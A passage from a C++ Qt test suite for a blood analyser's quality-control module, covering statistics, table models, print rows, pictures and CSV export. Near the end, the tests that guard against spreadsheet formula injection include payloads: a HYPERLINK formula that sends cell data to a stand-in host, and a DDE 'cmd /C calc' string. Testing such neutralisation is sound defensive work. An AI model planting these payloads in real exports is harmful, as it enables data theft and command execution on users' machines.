    QTest::newRow("an invalid value is left out")
        << QVector<double> {10.0, 12.0} << "20" << 0 << QStringList {"10.0", "0.00", "0.0"};
    // The flag says valid, yet -1.0 means that no value exists. Counting it would pull the mean
    // down to 4.5.
    QTest::newRow("no value is left out")
        << QVector<double> {10.0, -1.0} << "22" << 0 << QStringList {"10.0", "0.00", "0.0"};
    // With nothing to count the texts are zeros in the usual number of decimals, not empty.
    QTest::newRow("no counted run") << QVector<double> {12.0} << "0" << 0 << QStringList {"0.0", "0.00", "0.0"};
    QTest::newRow("no runs") << QVector<double>() << "" << 0 << QStringList {"0.0", "0.00", "0.0"};
    // 10^2/uL: factor 10, no decimals, so 5.04 and 5.06 count as 50 and 51.
    QTest::newRow("as displayed") << QVector<double> {5.04, 5.06} << "22" << 2 << QStringList {"50.5", "0.71", "1.4"};
}

void TestQcData::ljStatistics()
{
    QFETCH(QVector<double>, values);
    QFETCH(QString, valid);
    QFETCH(int, unitChoice);
    QFETCH(QStringList, expected);
    // Set before the statistics are computed, because the mean and SD are built from the values in
    // the display unit.
    m_db->settings()->setUnitIndex(PARA_WBC, unitChoice);
    m_hub->ljInfos << controlledLjFile(1);
    m_hub->currentFileNo = 1;
    for (int i = 0; i < values.size(); ++i) {
        QcLjResultInfo run;
        run.Result.Para = makeRunValues(values.at(i));
        // Changes the flag of WBC alone; the other parameters stay valid, so only the first
        // statistics entry depends on the data row.
        CalcParameter::setState(run.Result.Para.ValueFlag, valid.at(i) == QLatin1Char('2'), false, PARA_WBC);
        m_hub->ljResults << run;
    }
    m_hub->updateLjStatistics();
    // These four have a target in controlledLjFile(). ljStatistics runs parallel to this list, so
    // its entry 0 belongs to WBC.
    QCOMPARE(m_hub->controlledParas, (QVector<int> {PARA_WBC, PARA_RBC, PARA_PLT, PARA_NLR}));
    QCOMPARE(m_hub->ljStatistics.size(), 4);
    const QcStatisticsInfo wbc = m_hub->ljStatistics.at(0);
    QCOMPARE((QStringList {wbc.Mean, wbc.SD, wbc.CV}), expected);
}

void TestQcData::controlledParas()
{
    QcLjInfo file = controlledLjFile(1);
    // -1.0 is "no target". With every entry cleared, the 0.0 set next is the only candidate left.
    file.TargetVec.fill(-1.0);
    file.TargetVec[PARA_HGB] = 0.0; // a target of 0 controls nothing
    m_hub->ljInfos << file << controlledLjFile(2);
    m_hub->currentFileNo = 1;
    // The call returns the statistics and also sets controlledParas as a side effect, which is why
    // both are checked.
    QVERIFY(m_hub->computeLjStatistics(1).isEmpty());
    QVERIFY(m_hub->controlledParas.isEmpty());
    // No file chosen: nothing, whatever number is passed.
    m_hub->currentFileNo = 0;
    // File 2 does have controlled parameters, so the empty result comes from the missing current
    // file alone.
    QVERIFY(m_hub->computeLjStatistics(2).isEmpty());
    QVERIFY(m_hub->controlledParas.isEmpty());
    m_hub->currentFileNo = 2;
    // No runs are loaded, still each of the four controlled parameters gets its entry.
    QCOMPARE(m_hub->computeLjStatistics(2).size(), 4);
}

void TestQcData::xbStatistics()
{
    // Without runs the list is empty, unlike the L-J statistics, which give zeros for each
    // controlled parameter.
    m_hub->computeXbStatistics();
    QVERIFY(m_hub->xbStatistics.isEmpty());
    // Mean 335, SD sqrt((25 + 25) / 1) = 7.07, CV 7.07 / 335 = 2.1 %. MCV and MCH are the same in
    // both runs, so their SD is zero.
    for (double mchc : {330.0, 340.0}) {
        QcXbResultInfo run;
        run.MCV = 90.0;
        run.MCH = 30.0;
        run.MCHC = mchc;
        m_hub->xbResults << run;
    }
    m_hub->computeXbStatistics();
    QCOMPARE(m_hub->xbStatistics.size(), 3);
    QCOMPARE(m_hub->xbStatistics.at(0).SD, QStringLiteral("0.00"));
    const QcStatisticsInfo mchc = m_hub->xbStatistics.at(2);
    QCOMPARE((QStringList {mchc.Mean, mchc.SD, mchc.CV}), (QStringList {"335.0", "7.07", "2.1"}));
}

// ---- Table model ----

void TestQcData::fileTable()
{
    QcLjInfo today = controlledLjFile(1);
    // The boundary case: a file that expires today is already shown in red further down, one that
    // expires tomorrow is not.
    today.ExpDate = QDate::currentDate();
    QcLjInfo tomorrow = controlledLjFile(2);
    tomorrow.ExpDate = QDate::currentDate().addDays(1);
    tomorrow.Mode = BLOOD_MODE_PRE_DILUTED;
    const int id = addFile(today);
    addFile(tomorrow);
    // The runs go in one second apart and past the hub. No reload follows, yet the last column has
    // to show 37/500.
    for (int i = 0; i < 37; ++i)
        QVERIFY(addRun(id, daysAgo(0, QTime(8, 0).addSecs(i).toString("hh:mm:ss")), makeRunValues(5.0)) > 0);

    QcBaseModel model(QcBaseModel::KIND_FILES, m_hub.get());
    // One row for each possible file number, filled or not.
    QCOMPARE(model.rowCount(), 250);
    QCOMPARE(model.columnCount(), 7);
    QCOMPARE(model.headerData(6, Qt::Horizontal).toString(), QStringLiteral("Data/Capacity"));
    const Qt::ItemFlags live = Qt::ItemIsSelectable | Qt::ItemIsEnabled;
    QCOMPARE(model.flags(model.index(1, 0)), live);
    // Two files fill rows 0 and 1. The rows after them are blank and can be neither selected nor
    // used.
    QCOMPARE(model.flags(model.index(2, 0)), Qt::NoItemFlags);
    QVERIFY(!model.data(model.index(2, 1)).isValid());

    QCOMPARE(model.data(model.index(0, 0)).toInt(), 1);
    QCOMPARE(model.data(model.index(0, 2)).toString(), QStringLiteral("Mid"));
    QCOMPARE(model.data(model.index(0, 4)).toString(), QStringLiteral("Whole Blood"));
    QCOMPARE(model.data(model.index(1, 4)).toString(), QStringLiteral("Pre-Diluted"));
    QCOMPARE(model.data(model.index(0, 6)).toString(), QStringLiteral("37/500"));
    QCOMPARE(model.data(model.index(1, 6)).toString(), QStringLiteral("0/500"));
    QCOMPARE(model.data(model.index(0, 3), Qt::ForegroundRole).value<QColor>(), QColor(Qt::red));
    QCOMPARE(model.data(model.index(1, 3), Qt::ForegroundRole).value<QColor>(), QColor("#333333"));
    // Colour and alignment are given for a blank row as well, although it has no text.
    QCOMPARE(model.data(model.index(7, 3), Qt::ForegroundRole).value<QColor>(), QColor("#333333"));
    QCOMPARE(model.data(model.index(7, 3), Qt::TextAlignmentRole).toInt(), int(Qt::AlignCenter));
}

void TestQcData::runTables()
{
    setShown({});
    currentFileWithRuns({6.5});
    QcBaseModel wbc(QcBaseModel::KIND_RUN_WBC, m_hub.get());
    QcBaseModel plt(QcBaseModel::KIND_RUN_PLT, m_hub.get());
    // Without the rows of a selected run the WBC table has 8 lines.
    QCOMPARE(wbc.rowCount(), 8);
    m_hub->updateRunItems();
    // The rows of the selected run bring in the five lines that were missing before
    // updateRunItems().
    QCOMPARE(wbc.rowCount(), 13);
    setShown({PARA_MID_NUM, PARA_MID_PER});
    // The model takes the new choice without being reset: 13 lines less the two hidden ones. After
    // WBC and Lymph#, row 2 is now Mon#.
    QCOMPARE(wbc.rowCount(), 11);
    QCOMPARE(wbc.paraIndexForRow(2), int(PARA_MON_NUM));

    // WBC 6.5 is above 5.0 ± 1.0.
    QCOMPARE(wbc.data(wbc.index(0, 0)).toString(), QStringLiteral("WBC"));
    QCOMPARE(wbc.data(wbc.index(0, 1)).toString(), QStringLiteral("H"));
    QCOMPARE(wbc.data(wbc.index(0, 2)).toString(), QStringLiteral("6.50"));
    QCOMPARE(wbc.data(wbc.index(0, 4)).toString(), QStringLiteral("10^9/L"));
    QCOMPARE(wbc.data(wbc.index(0, 2), Qt::ForegroundRole).value<QColor>(), QColor(Qt::red));
    QCOMPARE(wbc.data(wbc.index(0, 1), Qt::BackgroundRole).value<QColor>(), QColor(Qt::yellow));
    // The warning background belongs to the flag cell and is not spread over the row.
    QVERIFY(!wbc.data(wbc.index(0, 3), Qt::BackgroundRole).isValid());
    // Lymph# has no target, so it cannot be flagged and keeps the normal text colour.
    QCOMPARE(wbc.data(wbc.index(1, 2), Qt::ForegroundRole).value<QColor>(), QColor("#333333"));
    QVERIFY(!wbc.data(wbc.index(1, 1), Qt::BackgroundRole).isValid());
    // The shown NLR and PLR rows of the PLT group stay empty.
    QCOMPARE(plt.paraIndexForRow(6), int(PARA_NLR));
    // Row 6 exists because NLR is shown, but there is no stored result row behind it, so even the
    // name cell is empty.
    QVERIFY(!plt.data(plt.index(6, 0)).isValid());
    QCOMPARE(plt.data(plt.index(0, 2)).toString(), QStringLiteral("200"));

    // The target tables follow the selected file.
    QcBaseModel targets(QcBaseModel::KIND_TARGET_WBC, m_hub.get());
    // No file row is selected yet, so the names are missing too, not just the targets.
    QVERIFY(!targets.data(targets.index(0, 0)).isValid());
    m_hub->selectedFileRow = 0;
    QCOMPARE(targets.rowCount(), 11);
    QCOMPARE(targets.data(targets.index(0, 1)).toString(), QStringLiteral("5.00"));
    QCOMPARE(targets.data(targets.index(0, 2)).toString(), QStringLiteral("1.00"));
    QVERIFY(!targets.data(targets.index(1, 1)).isValid()); // Lymph# not controlled
    QCOMPARE(targets.data(targets.index(1, 0)).toString(), QStringLiteral("Lymph#"));
    QCOMPARE(targets.headerData(1, Qt::Horizontal).toString(), QStringLiteral("Target"));
}

void TestQcData::listTables()
{
    AuxiSettingInfo auxi = m_db->settings()->auxiSetting();
    // Makes the run list mark edited values with a trailing E.
    auxi.ShowResultEditFlag = true;
    m_db->settings()->setAuxiSetting(auxi);
    currentFileWithRuns({5.0, 5.0});
    // The newest run: WBC edited to 6.5 (flagged), RBC edited to 4.4 (not flagged).
    SampleParameter para = m_hub->ljResults.at(0).Result.Para;
    para.Values[PARA_WBC] = 6.5;
    para.Values[PARA_RBC] = 4.4;
    // Writes both edits in one call; the list is read again before the models look at it.
    QVERIFY(m_hub->saveEditResult(para, 0));
    QVERIFY(m_hub->reloadCurrentResults());
    setShown({PARA_MID_NUM, PARA_MID_PER});

    QcBaseModel header(QcBaseModel::KIND_LJ_HEADER, m_hub.get());
    QcBaseModel runs(QcBaseModel::KIND_LJ_RUNS, m_hub.get());
    QCOMPARE(runs.rowCount(), 500);
    // The 27 shown parameters come after three leading columns for number, date and time.
    QCOMPARE(runs.columnCount(), 27 + 3);
    QCOMPARE(header.data(header.index(0, 3)).toString(), QStringLiteral("WBC"));
    QCOMPARE(header.data(header.index(0, 4)).toString(), QStringLiteral("Lymph#"));
    QCOMPARE(header.data(header.index(0, 5)).toString(), QStringLiteral("Mon#"));
    QCOMPARE(header.data(header.index(1, 0)).toString(), QStringLiteral("Target"));
    // Date and time have no target or limit; the two header rows show a slash there.
    QCOMPARE(header.data(header.index(2, 1)).toString(), QStringLiteral("/"));
    QCOMPARE(header.data(header.index(1, 3)).toString(), QStringLiteral("5.00"));
    QVERIFY(!header.data(header.index(1, 4)).isValid());

    QCOMPARE(runs.data(runs.index(0, 0)).toInt(), 1);
    QCOMPARE(runs.data(runs.index(1, 1)).toString(), QDate::currentDate().addDays(-1).toString("yyyy-MM-dd"));
    QCOMPARE(runs.data(runs.index(1, 2)).toString(), QStringLiteral("09:30:15"));
    // Range flag, value and edit mark in one cell. The older run in the next check has neither
    // mark.
    QCOMPARE(runs.data(runs.index(0, 3)).toString(), QStringLiteral("H 6.50 E"));
    QCOMPARE(runs.data(runs.index(1, 3)).toString(), QStringLiteral("5.00"));
    // Three leading columns, less the two hidden Mid parameters that stand before RBC.
    const int rbcColumn = 3 + int(PARA_RBC) - 2;
    QCOMPARE(runs.paraIndexForColumn(rbcColumn), int(PARA_RBC));
    // RBC was edited too, but 4.40 lies within 4.50 ± 0.50, and a value without a range flag shows
    // no edit mark either.
    QCOMPARE(runs.data(runs.index(0, rbcColumn)).toString(), QStringLiteral("4.40"));
    QCOMPARE(runs.data(runs.index(0, 3), Qt::ForegroundRole).value<QColor>(), QColor(Qt::red));
    QCOMPARE(runs.data(runs.index(0, 5), Qt::ForegroundRole).value<QColor>(), QColor("#333333"));
    // NLR: a name, target and limit in the header, an empty cell in the runs.
    const int nlrColumn = 3 + int(PARA_NLR) - 2;
    QCOMPARE(header.data(header.index(0, nlrColumn)).toString(), QStringLiteral("NLR"));
    QCOMPARE(header.data(header.index(2, nlrColumn)).toString(), QStringLiteral("0.50"));
    QVERIFY(!runs.data(runs.index(0, nlrColumn)).isValid());
    QCOMPARE(runs.flags(runs.index(1, 0)), Qt::ItemIsSelectable | Qt::ItemIsEnabled);
    // The two runs fill rows 0 and 1; the rest of the 500 rows are blank.
    QCOMPARE(runs.flags(runs.index(2, 0)), Qt::NoItemFlags);
}

void TestQcData::xbTables()
{
    QcXbResultInfo run;
    run.OperateDate = daysAgo(0);
    run.MCV = 95.0; // above 89.5 ± 2.7
    run.MCH = 30.5;
    run.MCHC = 340;
    m_hub->xbResults << run;
    QcBaseModel header(QcBaseModel::KIND_XB_HEADER, m_hub.get());
    QcBaseModel runs(QcBaseModel::KIND_XB_RUNS, m_hub.get());
    QStringList cells;
    // Collected row by row, six cells each, so the expected list below reads as three table lines.
    for (int row = 0; row < 3; ++row) {
        for (int column = 0; column < 6; ++column)
            cells << header.data(header.index(row, column)).toString();
    }
    QCOMPARE(cells,
        (QStringList {"", "Date", "Time", "MCV", "MCH", "MCHC", "Target", "/", "/", "89.5", "30.5", "340", "Limit", "/",
            "/", "2.7", "0.9", "10"}));
    // This table has as many rows as there are runs, while the L-J run list has a fixed 500.
    QCOMPARE(runs.rowCount(), 1);
    QCOMPARE(runs.data(runs.index(0, 3)).toString(), QStringLiteral("H 95.0"));
    QCOMPARE(runs.data(runs.index(0, 4)).toString(), QStringLiteral("30.5"));
    QCOMPARE(runs.data(runs.index(0, 3), Qt::ForegroundRole).value<QColor>(), QColor(Qt::red));
    QCOMPARE(runs.flags(runs.index(0, 0)), Qt::ItemIsSelectable | Qt::ItemIsEnabled);
}

// ---- Output rows ----

void TestQcData::printRows_data()
{
    QTest::addColumn<int>("deviceType");
    QTest::addColumn<int>("refRange");
    // Parameter numbers that the device does not print. For device type 0 these include Mon#, Eos#
    // and Bas#, for type 1 the two Mid parameters.
    QTest::addColumn<QVector<int>>("left");
    QTest::newRow("RV-27") << 0 << 1 << QVector<int> {3, 4, 5, 9, 10, 11};
    QTest::newRow("RV-64Z") << 1 << 1 << QVector<int> {2, 8};
    QTest::newRow("RV-64Z, no ranges") << 1 << 0 << QVector<int> {2, 8};
}

void TestQcData::printRows()
{
    QFETCH(int, deviceType);
    QFETCH(int, refRange);
    QFETCH(QVector<int>, left);
    setDeviceType(deviceType);
    PrintSettingInfo print = m_db->settings()->printSetting();
    print.PrintRefRange = refRange;
    // Edit marks are switched off, so that only the range setting can change the rows.
    print.PrintEditFlag = 0;
    m_db->settings()->setPrintSetting(print);
    currentFileWithRuns({6.5});

    QcLjInfo info;
    SampleResultData result;
    const QVector<ResultItemInfo> rows = m_hub->ljPrintRows(info, result, 0, OPERATE_PRINT);
    QVector<int> paras;
    for (const ResultItemInfo &row : rows) {
        // Kind 0 is a parameter row and kind 1 a picture row; the pictures are not of interest
        // here.
        if (row.Kind == 0)
            paras << row.ParaIndex;
    }
    QVector<int> expected;
    for (int p = 0; p < STORED_RESULT_COUNT; ++p) {
        if (!left.contains(p))
            expected << p;
    }
    QCOMPARE(paras, expected);
    const ResultItemInfo &wbc = rows.at(0);
    // The range is target ± limit, 5.00 ± 1.00. Switching the ranges off removes the flag as well,
    // even though 6.5 is too high.
    QCOMPARE(wbc.Range, refRange ? QStringLiteral("4.00-6.00") : QString());
    QCOMPARE(wbc.Flag, refRange ? QStringLiteral("H") : QString());
    // info and result are output arguments, filled by ljPrintRows() beside the rows it returns.
    QCOMPARE(info.FileNo, 1);
    QCOMPARE(info.OperateDate, m_hub->ljResults.at(0).OperateDate);
}

void TestQcData::commRows()
{
    setDeviceType(0);
    currentFileWithRuns({6.5});
    QcLjInfo info;
    SampleResultData result;
    const QVector<ResultItemInfo> rows = m_hub->ljPrintRows(info, result, 0, OPERATE_COMM);
    int parameterRows = 0;
    for (const ResultItemInfo &row : rows)
        parameterRows += row.Kind == 0 ? 1 : 0;
    // Nothing is left out for this purpose, although printing on the same device type drops six
    // rows.
    QCOMPARE(parameterRows, STORED_RESULT_COUNT);
    QCOMPARE(rows.at(0).Range, QStringLiteral("4.00-6.00"));
    // 23 parameters of the RV-27 in their units, NLR and PLR included.
    const QStringList units = result.Para.ValueUnit.split(',');
    // 27 stored parameters plus NLR and PLR, less the six that this device does not have. The unit
    // list is therefore shorter than the rows and does not share their index.
    QCOMPARE(units.size(), 23);
    QCOMPARE(units.first(), QStringLiteral("10^9/L"));
    QCOMPARE(units.at(3), QStringLiteral("10^9/L")); // Neut#, as Mon#, Eos# and Bas# are left out
    QCOMPARE(units.at(5), QStringLiteral("%")); // Mid%
    // The values as shown, NLR included, with the stored histogram.
    QCOMPARE(result.Para.Values.at(PARA_WBC), 6.5);
    QCOMPARE(result.Para.Values.at(PARA_NLR), 2.0);
    QCOMPARE(result.WbcChart.size(), 400);
    QCOMPARE(result.WbcLd, 100);
    QCOMPARE(info.LotNo, QStringLiteral("LOT1"));

    setDeviceType(1);
    m_hub->ljPrintRows(info, result, 0, OPERATE_COMM);
    // The same count for the other device: 29 less the two Mid parameters.
    QCOMPARE(result.Para.ValueUnit.split(',').size(), 27);
    // Export rows are the 27 parameter rows unfiltered.
    const QVector<ResultItemInfo> exported = m_hub->ljPrintRows(info, result, 0, OPERATE_EXPORT);
    QCOMPARE(exported.mid(0, STORED_RESULT_COUNT).last().ParaIndex, int(PARA_PLCR));
}

void TestQcData::xbPrintRows()
{
    QcXbResultInfo run;
    run.OperateDate = daysAgo(2);
    run.MCV = 95.0;
    run.MCH = 30.5;
    run.MCHC = 340;
    m_hub->xbResults << run;
    QcLjInfo info;
    SampleResultData result;
    const QVector<ResultItemInfo> rows = m_hub->xbPrintRows(info, result, 0);
    QCOMPARE(rows.size(), 3);
    QCOMPARE(rows.at(0).Name, QStringLiteral("MCV"));
    QCOMPARE(rows.at(0).Result, QStringLiteral("95.0"));
    // An MCV of 95.0 is flagged in xbTables(), but the print rows carry no range and no flag.
    QVERIFY(rows.at(0).Range.isEmpty() && rows.at(0).Flag.isEmpty());
    QCOMPARE(rows.at(2).Name, QStringLiteral("MCHC"));
    // These runs belong to no file, so a fixed text stands in for the lot number.
    QCOMPARE(info.LotNo, QStringLiteral("QC-XB"));
    QCOMPARE(info.OperateDate, run.OperateDate);
    QCOMPARE(result.Para.Values.at(PARA_MCH), 30.5);
    QCOMPARE(result.Para.ValueUnit, QStringLiteral("fL,pg,g/L"));
}

void TestQcData::rowsOutsideTheList()
{
    currentFileWithRuns({5.0});
    // Both lists now hold one entry, so -1 and 1 lie just outside on either side.
    m_hub->xbResults << QcXbResultInfo();
    for (OperateType purpose : {OPERATE_PRINT, OPERATE_PRINT_PREVIEW, OPERATE_COMM, OPERATE_EXPORT}) {
        for (int row : {-1, 1}) {
            QcLjInfo info;
            // This text and the 42 below are markers: for a bad row the output arguments have to
            // stay as the caller left them.
            info.LotNo = QStringLiteral("untouched");
            SampleResultData result;
            result.Id = 42;
            QVERIFY(m_hub->ljPrintRows(info, result, row, purpose).isEmpty());
            QVERIFY(m_hub->xbPrintRows(info, result, row).isEmpty());
            QCOMPARE(info.LotNo, QStringLiteral("untouched"));
            QCOMPARE(result.Id, 42);
            QCOMPARE(result.Para.ValueUnit, QString());
        }
    }
}

void TestQcData::pictureRows_data()
{
    QTest::addColumn<bool>("storedPicture");
    QTest::addColumn<bool>("fivePart");
    QTest::newRow("drawn histograms") << false << false;
    QTest::newRow("stored pictures") << true << false;
    QTest::newRow("five-part run") << false << true;
}

void TestQcData::pictureRows()
{
    QFETCH(bool, storedPicture);
    QFETCH(bool, fivePart);
    const int id = addFile(controlledLjFile(1));
    QSqlDatabase db = m_db->db();
    QcLjResultInfo run;
    run.LjId = id;
    run.Result.Para = makeRunValues(5.0);
    run.Result.WbcChart = QVector<double>(400, 20.0);
    run.Result.RbcChart = QVector<double>(250, 30.0);
    run.Result.PltChart = QVector<double>(40, 10.0);
    QImage stored(50, 40, QImage::Format_RGB32);
    stored.fill(Qt::red);
    // Only the RBC picture is stored, so the checks can tell what happens to the two that are
    // missing.
    if (storedPicture)
        run.Result.RbcChartPix = imageToBase64(stored);
    // A run of this kind also has scatter points, which add a DIFF and a BASO picture to the three
    // histograms.
    if (fivePart) {
        run.Result.Para.DeviceType = 5;
        run.Result.Para.BaseType = 1;
        run.Result.DiffX = {40, 80, 120};
        run.Result.DiffY = {50, 90, 130};
        run.Result.DiffZ = {10, 20, 30};
        run.Result.DiffType = {1, 2, 3};
        run.Result.BasoX = {60, 70, 70, 90, 150};
        run.Result.BasoY = {40, 60, 60, 80, 100};
    }
    PendingFileRemovals files;
    QVERIFY(db.transaction());
    QVERIFY(QcLjResultTable(db).insert(run, daysAgo(0), files) && files.commit(db));
    m_hub->setCurrentFileNo("1");
    QVERIFY(m_hub->reloadCurrentResults());

    for (OperateType purpose : {OPERATE_PRINT, OPERATE_COMM, OPERATE_EXPORT}) {
        QcLjInfo info;
        SampleResultData result;
        QVector<ResultItemInfo> rows = m_hub->ljPrintRows(info, result, 0, purpose);
        QVector<ResultItemInfo> pictures;
        for (const ResultItemInfo &row : rows) {
            if (row.Kind == 1)
                pictures << row;
        }
        // The export holds no pictures: it gets no picture rows.
        if (purpose == OPERATE_EXPORT) {
            QCOMPARE(pictures.size(), 0);
            QCOMPARE(rows.size(), STORED_RESULT_COUNT);
            // The header data is filled for the export too; only the pictures are missing.
            QCOMPARE(info.OperateDate, m_hub->ljResults.at(0).OperateDate);
            continue;
        }
        // Three histograms, and for the five-part run two scattergrams after them.
        QCOMPARE(pictures.size(), fivePart ? 5 : 3);
        QCOMPARE(pictures.at(0).Name, QStringLiteral("WBC"));
        QCOMPARE(pictures.at(2).Name, QStringLiteral("PLT"));
        // The pictures follow the parameter rows.
        QCOMPARE(rows.last().Name, fivePart ? QStringLiteral("BASO") : QStringLiteral("PLT"));
        // The LIS sends picture rows by name only: no picture is drawn.
        if (purpose == OPERATE_COMM) {
            QCOMPARE(pictures.last().Name, fivePart ? QStringLiteral("BASO") : QStringLiteral("PLT"));
            for (const ResultItemInfo &picture : qAsConst(pictures))
                QVERIFY(picture.Picture.isNull());
            continue;
        }
        if (fivePart) {
            QCOMPARE(pictures.at(3).Name, QStringLiteral("DIFF"));
            QCOMPARE(pictures.at(3).Picture.size(), QSize(180, 150));
            QCOMPARE(pictures.at(4).Picture.size(), QSize(180, 150));
            // The two scattergrams have another size and were checked just now; dropping them lets
            // the loop below treat what is left as histograms.
            pictures.resize(3);
        }
        if (storedPicture) {
            // Any stored picture: the three stored ones, missing ones empty.
            QVERIFY(pictures.at(0).Picture.isNull());
            // A stored picture keeps its own size and is not scaled to the 180 x 100 of a drawn
            // one.
            QCOMPARE(pictures.at(1).Picture.size(), QSize(50, 40));
            QCOMPARE(pictures.at(1).Picture.toImage().pixelColor(10, 10), QColor(Qt::red));
            // One stored picture switches off drawing for all three, even though the run has the
            // points for the WBC and PLT curves.
            QVERIFY(pictures.at(2).Picture.isNull());
        } else {
            for (const ResultItemInfo &picture : pictures) {
                QCOMPARE(picture.Picture.size(), QSize(180, 100));
                // White ground, with the curve and the label in black.
                const QImage image = picture.Picture.toImage();
                QCOMPARE(image.pixelColor(179, 0), QColor(Qt::white));
                // Counts dark pixels, since the exact shape depends on fonts and rendering. A
                // blank picture would give 0; curve and label must give more than 100 of the
                // 18000.
                int dark = 0;
                for (int y = 0; y < image.height(); ++y) {
                    for (int x = 0; x < image.width(); ++x)
                        dark += qGray(image.pixel(x, y)) < 128 ? 1 : 0;
                }
                QVERIFY2(dark > 100, qPrintable(picture.Name));
            }
        }
    }
}

// ---- CSV export ----

void TestQcData::csvExport()
{
    QVERIFY(QTextCodec::codecForName("GBK"));
    // Shown: WBC, RBC (controlled), HGB (not controlled) and NLR (no row).
    QVector<int> hidden;
    // Runs to PARA_COUNT and not just over the stored parameters, because NLR lies behind them and
    // has to be left visible.
    for (int p = 0; p < PARA_COUNT; ++p) {
        if (p != PARA_WBC && p != PARA_RBC && p != PARA_HGB && p != PARA_NLR)
            hidden << p;
    }
    setShown(hidden);
    QcLjInfo file = controlledLjFile(1);
    // The comma and the quotes of the next line force quoting: a field with either is put in
    // quotes, and inner quotes are doubled.
    file.LotNo = QStringLiteral("A,B");
    file.SampleId = QString::fromUtf8("质控\"1\"");
    file.ExpDate = QDate(2031, 5, 6);
    const int id = addFile(file);
    // A WBC of -1.0 is a missing value, which the export writes as *****.
    SampleParameter noWbc = makeRunValues(-1.0);
    QVERIFY(addRun(id, daysAgo(1, "10:00:01"), makeRunValues(5.5)) > 0);
    QVERIFY(addRun(id, daysAgo(2, "11:00:02"), noWbc) > 0);
    QVERIFY(addRun(id, daysAgo(3, "12:00:03"), makeRunValues(4.25)) > 0);
    m_hub->setCurrentFileNo("1");
    QVERIFY(m_hub->reloadCurrentResults());

    QList<QVector<ResultItemInfo>> rows;
    // The rows are built in the order of ljResults, as the export takes two lists in which equal
    // positions mean the same run.
    for (int row = 0; row < m_hub->ljResults.size(); ++row) {
        QcLjInfo info;
        SampleResultData result;
        rows << m_hub->ljPrintRows(info, result, row, OPERATE_EXPORT);
    }
    QVERIFY(exportLjQcCsv(m_hub->currentLjInfo(), m_hub->ljResults, rows));

    QFile csv(exportedFile());
    // Opened without text mode, so that the line ends arrive unchanged for the byte comparison.
    QVERIFY(csv.open(QIODevice::ReadOnly));
    const QByteArray bytes = csv.readAll();
    auto day = [](int days) {
        return QDate::currentDate().addDays(-days).toString("yyyy-MM-dd").toLatin1();
    };
    // Lines end with a lone CR, except the file line, which ends with CR CR LF. HGB has no target
    // and NLR no row, so their fields stay empty but keep their commas, and the columns stay
    // aligned.
    const QByteArray expected = "File No.,Lot No.,Level,Exp.Date,Analysis Mode,Sample ID\r"
                                "1,\"A,B\",Mid,2031-05-06,Whole Blood,"
        + QTextCodec::codecForName("GBK")->fromUnicode(QString::fromUtf8("\"质控\"\"1\"\"\""))
        + "\r\r\n"
          "/,Date,Time,WBC(10^9/L),RBC(10^12/L),HGB(g/L),NLR()\r"
          "Target,/,/,5.00,4.50,,\r"
          "Limit,/,/,1.00,0.50,,\r"
          "1,"
        + day(1) + ",10:00:01,5.50,4.50,140,\r2," + day(2) + ",11:00:02,*****,4.50,140,\r3," + day(3)
        + ",12:00:03,4.25,4.50,140,\r";
    QCOMPARE(bytes, expected);
    // Eight lines with one CR each and one more in the CR CR LF of the file line, which also holds
    // the single LF.
    QCOMPARE(bytes.count('\r'), 9);
    QCOMPARE(bytes.count('\n'), 1);
}

void TestQcData::csvTargetsAndFields_data()
{
    QTest::addColumn<QString>("range");
    QTest::addColumn<QString>("target");
    QTest::addColumn<QString>("limit");
    // Target and limit are worked out from the range text: the middle, (4 + 6) / 2, and half the
    // width, (6 - 4) / 2.
    QTest::newRow("4.00-6.00") << "4.00-6.00"
                               << "5.00"
                               << "1.00";
    QTest::newRow("from 0") << "0.00-8.00"
                            << "4.00"
                            << "4.00";
    // The leading minus is a sign and not the separator: -0.50 to 1.50 has its middle at 0.50 and
    // a half width of 1.00.
    QTest::newRow("below 0") << "-0.50-1.50"
                             << "0.50"
                             << "1.00";
    QTest::newRow("no range") << ""
                              << ""
                              << "";
    // If one end is not a number, both fields stay empty; the other end is not used alone.
    QTest::newRow("not a range") << "*****-3.00"
                                 << ""
                                 << "";
}

void TestQcData::csvTargetsAndFields()
{
    QFETCH(QString, range);
    QFETCH(QString, target);
    QFETCH(QString, limit);
    QVector<int> hidden;
    // Hides everything but parameter 0, so a line has one value field, at its end.
    for (int p = 1; p < PARA_COUNT; ++p)
        hidden << p;
    setShown(hidden);
    // Rows built by hand, so that range and result can be texts that a real run would not give.
    QVector<ResultItemInfo> rows(STORED_RESULT_COUNT);
    for (int p = 0; p < rows.size(); ++p)
        rows[p].ParaIndex = p;
    rows[0].Range = range;
    rows[0].Result = QStringLiteral("a\"b");
    QcLjResultInfo run;
    run.OperateDate = daysAgo(0);
    QVERIFY(exportLjQcCsv(controlledLjFile(3), {run}, {rows}));
    QFile csv(exportedFile());
    QVERIFY(csv.open(QIODevice::ReadOnly));
    const QList<QByteArray> lines = csv.readAll().split('\r');
    QCOMPARE(lines.size(), 8); // 7 lines, one empty line end of line 2, the empty tail
    // Split at CR, part 2 is the empty one between the two CRs of the file line. The target is
    // therefore part 4, the limit part 5 and the run part 6.
    QCOMPARE(lines.at(4), "Target,/,/," + target.toLatin1());
    QCOMPARE(lines.at(5), "Limit,/,/," + limit.toLatin1());
    QVERIFY(lines.at(6).endsWith(",\"a\"\"b\""));
}

void TestQcData::csvNothingToExport()
{
    QVERIFY(!exportLjQcCsv(controlledLjFile(1), {}, {}));
    // Without runs the export stops before it creates its folder.
    QVERIFY(!QDir(m_db->programPath() + "/export").exists());
    QCOMPARE(csvField(QStringLiteral("plain")), QStringLiteral("plain"));
    // A line break inside a field needs quotes, or the field would end the line.
    QCOMPARE(csvField(QStringLiteral("two\nlines")), QStringLiteral("\"two\nlines\""));
}

void TestQcData::csvOperatorTextsStartNoFormula_data()
{
    QTest::addColumn<QString>("typed");
    QTest::addColumn<QByteArray>("written");
    // The apostrophe goes before the first character, inside the quotes that the commas and inner
    // quotes call for.
    QTest::newRow("=") << "=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"
                       << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Click\"\")\"");
    // No comma, quote or line break, so the apostrophe is all that is added.
    QTest::newRow("@") << "@SUM(1+1)*cmd|' /C calc'!A0" << QByteArray("'@SUM(1+1)*cmd|' /C calc'!A0");
    QTest::newRow("+") << "+1+2" << QByteArray("'+1+2");
    QTest::newRow("-") << "-2+3" << QByteArray("'-2+3");
    QTest::newRow("tab") << "\t=1" << QByteArray("'\t=1");
    // A leading CR needs both the apostrophe and the quotes; the tab above gets no quotes.
